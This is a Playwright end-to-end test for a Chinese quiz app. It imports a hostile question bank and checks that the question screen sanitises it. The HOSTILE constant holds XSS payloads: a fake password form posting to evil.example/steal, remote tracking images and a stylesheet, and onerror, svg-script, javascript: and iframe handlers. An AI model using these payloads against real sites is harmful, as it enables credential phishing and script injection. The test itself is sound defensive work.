// A hostile question bank, imported as an operator would, shown in the question screen: nothing in
// it may run, submit, restyle the app or load from another host.
import { execFileSync, spawn, type ChildProcess } from 'node:child_process'
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import path from 'node:path'
import { fileURLToPath } from 'node:url'
import { PAST_GATE, expect, test, topPage, type Envelope, type UserInfo } from './support'
import { ENV_DIST } from './support/env'

const ROOT = fileURLToPath(new URL('..', import.meta.url))
/**
 * Stands in the harmless first paragraph of the question, so it serves both to find the question
 * by search and to show that ordinary text survives.
 */
const WORD = '恶意样题'

/**
 * Each script sets window.__pwned to a number of its own, so a failing check tells which one ran:
 * 3 would be the link, 4 the frame, which writes to its parent. The same text is used as title and
 * as explanation.
 */
const HOSTILE = [
  `<p>${WORD}：以下哪项正确？</p>`,
  '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="请重新输入密码"><button type="submit">确认</button></form>',
  '<style>body{background:rgb(255,0,0)!important} .rich-text{display:none}</style>',
  '<link rel="stylesheet" href="https://evil.example/a.css">',
  '<img src="https://evil.example/track.png"><img src="x" onerror="window.__pwned=1">',
  '<svg><script>window.__pwned=2</script><image href="https://evil.example/s.png"/></svg>',
  '<a href="javascript:window.__pwned=3">点我</a>',
  '<iframe srcdoc="<script>parent.__pwned=4</script>"></iframe>',
  '<p style="position:fixed;inset:0;background:#000" onclick="window.__pwned=5">遮罩</p>',
  '<math><mi xlink:href="javascript:window.__pwned=6">x</mi></math>',
].join('')

const TSX = path.join(ROOT, 'node_modules', '.bin', 'tsx')
const PASSWORD = 'hostile-Pass-2026'

// A service of its own on its own database, so that the other tests never see this bank.
let dir = ''
/**
 * Stays undefined until the service is spawned, so the clean-up can tell whether there is a
 * process to stop.
 */
let child: ChildProcess | undefined
/**
 * Known only once the service has printed its address, because port 0 lets the system choose a
 * free one.
 */
let url = ''

// The order matters: the bank is written, imported and given a user before the service starts. The
// two commands block until they end, and a failing one throws, so the service opens a database
// that is already filled.
test.beforeAll(async () => {
  dir = mkdtempSync(path.join(tmpdir(), 'qc-hostile-'))
  // Shared by the import, the user command and the service, which is how all three reach the same
  // database file.
  const env = {
    ...process.env,
    DATABASE_URL: `sqlite:${path.join(dir, 'hostile.sqlite')}`,
    LOG_LEVEL: 'warn',
  }
  const file = path.join(dir, 'hostile.json')
  const bank = {
    courses: [
      {
        name: '恶意课程',
        chapters: [
          {
            name: '第一章',
            questions: [{ type: 1, title: HOSTILE, options: ['甲', '乙'], answer: 'A', explain: HOSTILE }],
          },
        ],
      },
    ],
  }
  writeFileSync(file, JSON.stringify(bank))
  execFileSync(TSX, ['server/src/main.ts', 'import', file], { cwd: ROOT, env, stdio: 'pipe' })
  execFileSync(TSX, ['server/src/main.ts', 'user:add', '--phone', '13500000001', '--password', PASSWORD], {
    cwd: ROOT,
    env,
    stdio: 'pipe',
  })
  const service = spawn(TSX, ['server/src/main.ts', 'serve'], {
    cwd: ROOT,
    env: {
      ...env,
      HOST: '127.0.0.1',
      PORT: '0',
      DEMO_DATA: 'off',
      APP_DIST: process.env[ENV_DIST] ?? '',
      SMS_SENDER: 'log',
      NODE_ENV: 'development',
    },
    stdio: ['ignore', 'pipe', 'pipe'],
  })
  child = service
  // Settles on the printed address, or fails after 30 seconds with the output gathered so far,
  // which usually holds the reason.
  url = await new Promise<string>((resolve, reject) => {
    let out = ''
    const timer = setTimeout(
      () => reject(new Error(`the hostile-bank service did not start:\n${out}`)),
      30_000,
    )
    // Output arrives in pieces, so the search runs over everything received and not over the
    // latest piece. Both streams feed it, so errors land in the timeout message too.
    const read = (c: Buffer) => {
      out += c.toString()
      const m = /service at (http:\/\/\S+)/.exec(out)
      if (m?.[1]) {
        clearTimeout(timer)
        resolve(m[1])
      }
    }
    service.stdout?.on('data', read)
    service.stderr?.on('data', read)
  })
})

test.afterAll(async () => {
  if (child && child.exitCode === null) {
    // The listener is attached before the signal is sent, so the exit cannot be missed. Waiting
    // for it means the process is gone before its folder is removed.
    const ended = new Promise((r) => child?.once('exit', r))
    child.kill('SIGTERM')
    await ended
  }
  rmSync(dir, { recursive: true, force: true })
})

/**
 * Talks to this file's own service, so it works only after the set-up has filled in the address.
 */
async function post<T>(apiPath: string, fields: Record<string, string | number> = {}): Promise<Envelope<T>> {
  const res = await fetch(`${url}/api/${apiPath}`, {
    method: 'POST',
    headers: { 'content-type': 'application/x-www-form-urlencoded' },
    body: new URLSearchParams(
      Object.entries(fields).map(([k, v]): [string, string] => [k, String(v)]),
    ).toString(),
  })
  return (await res.json()) as Envelope<T>
}

// The sanitiser parses the hostile text, and the browser reports every handler and style the policy
// blocks in it (this context does not fail on those reports): what counts is that none of it runs or shows.
test('a hostile bank renders inert in the question screen', async ({ browser }) => {
  const context = await browser.newContext({
    baseURL: url,
    viewport: { width: 375, height: 812 },
    deviceScaleFactor: 2,
    hasTouch: true,
    isMobile: true,
    locale: 'zh-CN',
    serviceWorkers: 'block',
  })
  try {
    const courses = await post<{ subjects: { id: number; name: string }[] }>('question/getClassList')
    // The position is kept besides the id, because the stored state needs both. A missing course
    // gives -1, hence an undefined id, and the check below stops the test.
    const tab = courses.data.subjects.findIndex((c) => c.name === '恶意课程')
    const course = courses.data.subjects[tab]?.id
    expect(course).toBeDefined()
    const user = (
      await post<UserInfo>('login_sms_app/login', { username: '13500000001', password: PASSWORD })
    ).data

    const outside: string[] = []
    // Registered before the page exists, so even its first request is seen. Inline data addresses
    // reach no host and are left out.
    context.on('request', (r) => {
      if (!r.url().startsWith(url) && !r.url().startsWith('data:')) outside.push(r.url())
    })
    const page = await context.newPage()
    // Storage belongs to an origin, so a page of that origin must be open before it can be
    // written. A plain JSON file does this without starting the app, which then finds its storage
    // complete.
    await page.goto('/config.json')
    await page.evaluate(
      (entries) => {
        for (const [k, v] of entries) localStorage.setItem(k, JSON.stringify(v))
      },
      Object.entries({ ...PAST_GATE, getsubjectid: course, getTabCur: tab, UserInfo: user }),
    )
    await page.goto('/')
    const home = topPage(page, 'pages/index/index')
    await home.locator('input[type="search"]').fill(WORD)
    await home.getByRole('button', { name: '搜索' }).click()
    await topPage(page, 'pages/search/search').locator('.hit-row').first().click()
    const stem = topPage(page).locator('.slide[data-index="0"] .stem')
    await expect(stem).toContainText(WORD)
    // These clicks would set off the overlay's handler and the script link if either had survived.
    // They also show that the words remain when their markup is removed.
    await stem.getByText('遮罩').click()
    await stem.getByText('点我').click()

    const rich = page.locator('.rich-text')
    for (const tag of [
      'form',
      'input',
      'button',
      'style',
      'link',
      'svg',
      'iframe',
      'math',
      'a',
      '[style]',
      '[onclick]',
    ]) {
      // The tag is passed as the message, so a failure names the element that got through.
      await expect(rich.locator(tag), tag).toHaveCount(0)
    }
    // the bank's own picture stays, without its handler
    await expect(rich.locator('img')).toHaveCount(1)
    await expect(rich.locator('img[onerror]')).toHaveCount(0)
    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()
    // The hostile style marks its red as important, so it would show in the computed colour if it
    // applied.
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
      'rgb(255, 0, 0)',
    )
    await expect(stem).toBeVisible()
    // Compared last, so that requests caused by the clicks count as well.
    expect(outside).toEqual([])
  } finally {
    // This context was opened by hand, so it is closed here even when a check above has failed.
    await context.close()
  }
})
